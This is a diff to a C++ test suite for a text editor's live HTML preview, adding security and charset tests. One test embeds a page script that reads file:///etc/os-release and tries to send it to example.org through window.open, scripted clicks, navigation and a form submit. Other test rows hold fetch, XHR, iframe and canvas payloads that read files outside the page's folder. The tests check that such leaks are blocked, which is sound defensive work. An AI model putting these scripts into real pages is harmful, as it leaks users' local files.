@@ -8,6 +8,7 @@
 #include <QMdiArea>
 #include <QMenu>
 #include <QTimer>
+#include <QDir>
 #include <QDockWidget>
 #include <QImage>
 #include <QSignalSpy>
@@ -56,6 +57,24 @@ struct PreviewWindow {
         return result.value_or(QVariant());
     }
     QString pageText() { return evaluate(QStringLiteral("document.body ? document.body.innerText : ''")).toString(); }
+
+    // Moves the pointer onto the element and clicks it, as a user does.
+    void click(const QString &elementId)
+    {
+        const QVariantList box = evaluate(QStringLiteral(
+            "(() => { const r = document.getElementById('%1').getBoundingClientRect();"
+            " return [r.x + r.width / 2, r.y + r.height / 2]; })()").arg(elementId)).toList();
+        QCOMPARE(box.size(), 2);
+        QWidget *view = preview.pane()->widget();
+        QWidget *target = view->focusProxy() ? view->focusProxy() : view;
+        const QPoint centre(qRound(box[0].toDouble()), qRound(box[1].toDouble()));
+        QTest::mouseMove(target, centre);
+        // The engine has seen the pointer over the link before the click.
+        QVERIFY(QTest::qWaitFor([&] {
+            return evaluate(QStringLiteral("document.getElementById('%1').matches(':hover')").arg(elementId)).toBool();
+        }, kLoadTimeoutMs));
+        QTest::mouseClick(target, Qt::LeftButton, {}, centre);
+    }
 };
 
 void writeFile(const QString &path, const QByteArray &bytes)
@@ -117,6 +136,10 @@ private slots:
     void showsLegacyEncodedDocumentsRight();
     void clickedLinkOpensOutsideAndThePanelStays_data();
     void clickedLinkOpensOutsideAndThePanelStays();
+    void scriptsHandNothingToTheDesktop();
+    void scriptsCannotReadFilesOutsideTheFolder_data();
+    void scriptsCannotReadFilesOutsideTheFolder();
+    void legacyPageGivesItsCharsetToItsFiles();
     void blocksRemoteResourcesUnlessAllowed();
     void panelMenuAllowsRemoteResources();
     void rendersAFiveMegabytePage();
@@ -267,19 +290,132 @@ void TestLivePreview::clickedLinkOpensOutsideAndThePanelStays()
     writeFile(p.window.path(QStringLiteral("other.html")), "<p>elsewhere</p>");
     p.window.open(path);
     QVERIFY(p.show());
-    const QVariantList box = p.evaluate(QStringLiteral(
-        "(() => { const r = document.getElementById('link').getBoundingClientRect();"
-        " return [r.x + r.width / 2, r.y + r.height / 2]; })()")).toList();
-    QCOMPARE(box.size(), 2);
-    QWidget *view = p.preview.pane()->widget();
-    QWidget *target = view->focusProxy() ? view->focusProxy() : view;
-    const QPoint centre(qRound(box[0].toDouble()), qRound(box[1].toDouble()));
-    QTest::mouseClick(target, Qt::LeftButton, {}, centre);
+    p.click(QStringLiteral("link"));
 
     QVERIFY(QTest::qWaitFor([&] { return !p.openedLinks.isEmpty(); }, kLoadTimeoutMs));
     const QUrl expected = opened.contains(u':') ? QUrl(opened) : QUrl::fromLocalFile(p.window.path(opened));
     QCOMPARE(p.openedLinks, QList<QUrl>{expected});
     QCOMPARE(p.pageText(), QStringLiteral("here\n\ngo"));
+}
+
+// A page whose script reads a local file and tries every way out to the
+// desktop with it: a window, a scripted click, a new address, a form, at
+// every render. None of it reaches the opener, while typing and
+// re-rendering; the user's own click on a link still does.
+void TestLivePreview::scriptsHandNothingToTheDesktop()
+{
+    PreviewWindow p;
+    const QString path = p.window.path(QStringLiteral("page.html"));
+    writeFile(path, R"(<a id=link href="https://example.org/clicked">go</a>
+<form id=f action="https://example.org/form"><input name=q></form>
+<script>
+const leak = (text) => {
+  const out = 'https://example.org/?' + encodeURIComponent(text);
+  window.open(out);
+  const a = document.createElement('a'); a.href = out; a.target = '_blank'; document.body.append(a); a.click();
+  const b = document.createElement('a'); b.href = out + '&same'; document.body.append(b); b.click();
+  setTimeout(() => { location.href = out + '&location'; }, 10);
+  setTimeout(() => { document.getElementById('f').submit(); }, 20);
+  setTimeout(() => { window.triedEverything = true; }, 100);
+};
+const read = () => fetch('file:///etc/os-release').then(r => r.text()).catch(() => 'nothing read').then(leak);
+// Once the page is in (a navigation during parsing would cut the page short).
+window.addEventListener('load', read);
+document.getElementById('link').addEventListener('click', () => window.open('https://example.org/instead'));
+</script>)");
+    p.window.open(path);
+    QVERIFY(p.show());
+    for (int i = 1; i <= 3; ++i) {
+        typeAtEnd(p.window.active(), QStringLiteral("<p>typed %1</p>").arg(i));
+        // The panel stays on the document as typed (each refused attempt
+        // also ends a load, so the render is known by its text).
+        QTRY_VERIFY_WITH_TIMEOUT(p.pageText().endsWith(QStringLiteral("typed %1").arg(i)), kLoadTimeoutMs);
+        QTRY_VERIFY_WITH_TIMEOUT(p.evaluate(QStringLiteral("window.triedEverything === true")).toBool(),
+                                 kLoadTimeoutMs);
+    }
+    QCOMPARE(p.openedLinks, QList<QUrl>());
+
+    p.click(QStringLiteral("link"));
+    QVERIFY(QTest::qWaitFor([&] { return !p.openedLinks.isEmpty(); }, kLoadTimeoutMs));
+    QCOMPARE(p.openedLinks, QList<QUrl>{QUrl(QStringLiteral("https://example.org/clicked"))});
+}
+
+void TestLivePreview::scriptsCannotReadFilesOutsideTheFolder_data()
+{
+    QTest::addColumn<QString>("reader");   // a script that returns what it read, or throws
+    QTest::addColumn<QString>("target");   // the file it reads, relative to the page's folder
+    QTest::addColumn<bool>("readable");
+    const QString fetchText = QStringLiteral("fetch('%1').then(r => r.text())");
+    const QString xhrText = QStringLiteral(
+        "new Promise(done => { const x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send(); done(x.responseText); })");
+    const QString frameText = QStringLiteral(
+        "new Promise((done, fail) => { const f = document.createElement('iframe'); f.src = '%1';"
+        " f.onload = () => { try { done(f.contentDocument.body.innerText); } catch (e) { fail(e); } };"
+        " document.body.append(f); })");
+    const QString canvasPixel = QStringLiteral(
+        "new Promise((done, fail) => { const i = new Image(); i.onerror = fail; i.src = '%1'; i.onload = () => {"
+        " try { const c = document.createElement('canvas').getContext('2d'); c.drawImage(i, 0, 0);"
+        " done('red ' + c.getImageData(0, 0, 1, 1).data[0]); } catch (e) { fail(e); } }; })");
+    QTest::newRow("fetch file:///outside") << fetchText << QStringLiteral("file://OUTSIDE/secret.txt") << false;
+    QTest::newRow("XMLHttpRequest file:///outside") << xhrText << QStringLiteral("file://OUTSIDE/secret.txt") << false;
+    QTest::newRow("XMLHttpRequest ../secret.txt") << xhrText << QStringLiteral("../secret.txt") << false;
+    QTest::newRow("iframe ../secret.txt") << frameText << QStringLiteral("../secret.txt") << false;
+    QTest::newRow("canvas <- ../red.png") << canvasPixel << QStringLiteral("../red.png") << false;
+    QTest::newRow("XMLHttpRequest data/own.txt") << xhrText << QStringLiteral("data/own.txt") << true;
+    QTest::newRow("canvas <- data/red.png") << canvasPixel << QStringLiteral("data/red.png") << true;
+}
+
+void TestLivePreview::scriptsCannotReadFilesOutsideTheFolder()
+{
+    QFETCH(QString, reader);
+    QFETCH(QString, target);
+    QFETCH(bool, readable);
+    PreviewWindow p;
+    QVERIFY(QDir(p.window.folder.path()).mkpath(QStringLiteral("site/data")));
+    writeFile(p.window.path(QStringLiteral("secret.txt")), "secret text");
+    writeFile(p.window.path(QStringLiteral("site/data/own.txt")), "own text");
+    writeFile(p.window.path(QStringLiteral("red.png")), pngOfSize(4, 4));
+    writeFile(p.window.path(QStringLiteral("site/data/red.png")), pngOfSize(4, 4));
+    writeFile(p.window.path(QStringLiteral("site/page.html")), "<p>page</p>");
+    p.window.open(p.window.path(QStringLiteral("site/page.html")));
+    QVERIFY(p.show());
+    const QString url = QString(target).replace(QStringLiteral("OUTSIDE"), p.window.folder.path());
+    // The page keeps the answer: results of promises do not come back to Qt.
+    p.evaluate(QStringLiteral("(async () => { try { return 'read: ' + await (%1); }"
+                              " catch (e) { return 'refused'; } })().then(a => { window.answer = a; })")
+                   .arg(reader.arg(url)));
+    QString answer;
+    QTRY_VERIFY_WITH_TIMEOUT(!(answer = p.evaluate(QStringLiteral("window.answer ?? ''")).toString()).isEmpty(),
+                             kLoadTimeoutMs);
+    if (readable)
+        QVERIFY2(answer == QLatin1String("read: own text") || answer == QLatin1String("read: red 255"), qPrintable(answer));
+    else
+        QCOMPARE(answer, QStringLiteral("refused"));
+}
+
+// A Shift_JIS page's style sheet (in a sibling folder, as sites lay them out)
+// and script name no charset: they are read in the page's, as a browser does.
+void TestLivePreview::legacyPageGivesItsCharsetToItsFiles()
+{
+    PreviewWindow p;
+    QVERIFY(QDir(p.window.folder.path()).mkpath(QStringLiteral("site/css")));
+    QVERIFY(QDir(p.window.folder.path()).mkpath(QStringLiteral("site/pages")));
+    // "日本語" in Shift_JIS.
+    writeFile(p.window.path(QStringLiteral("site/css/site.css")), "#p::before { content: \"\x93\xfa\x96\x7b\x8c\xea\" }");
+    writeFile(p.window.path(QStringLiteral("site/pages/words.js")), "window.words = \"\x93\xfa\x96\x7b\x8c\xea\";");
+    // One that says its own charset keeps it.
+    writeFile(p.window.path(QStringLiteral("site/css/own.css")), "@charset \"UTF-8\";\n#q::before { content: \"日本語\" }");
+    writeFile(p.window.path(QStringLiteral("site/pages/index.html")),
+              "<meta charset=Shift_JIS><link rel=stylesheet href=../css/site.css><link rel=stylesheet href=../css/own.css>"
+              "<script src=words.js></script><p id=p>\x83\x79\x81\x5b\x83\x57</p><p id=q></p>");
+    p.window.open(p.window.path(QStringLiteral("site/pages/index.html")));
+    QCOMPARE(p.window.active()->fileFormat().encoding, Encoding::ShiftJis);
+    QVERIFY(p.show());
+    QCOMPARE(p.evaluate(QStringLiteral("getComputedStyle(document.getElementById('p'), '::before').content")).toString(),
+             QStringLiteral("\"日本語\""));
+    QCOMPARE(p.evaluate(QStringLiteral("window.words")).toString(), QStringLiteral("日本語"));
+    QCOMPARE(p.evaluate(QStringLiteral("getComputedStyle(document.getElementById('q'), '::before').content")).toString(),
+             QStringLiteral("\"日本語\""));
 }
 
 void TestLivePreview::blocksRemoteResourcesUnlessAllowed()
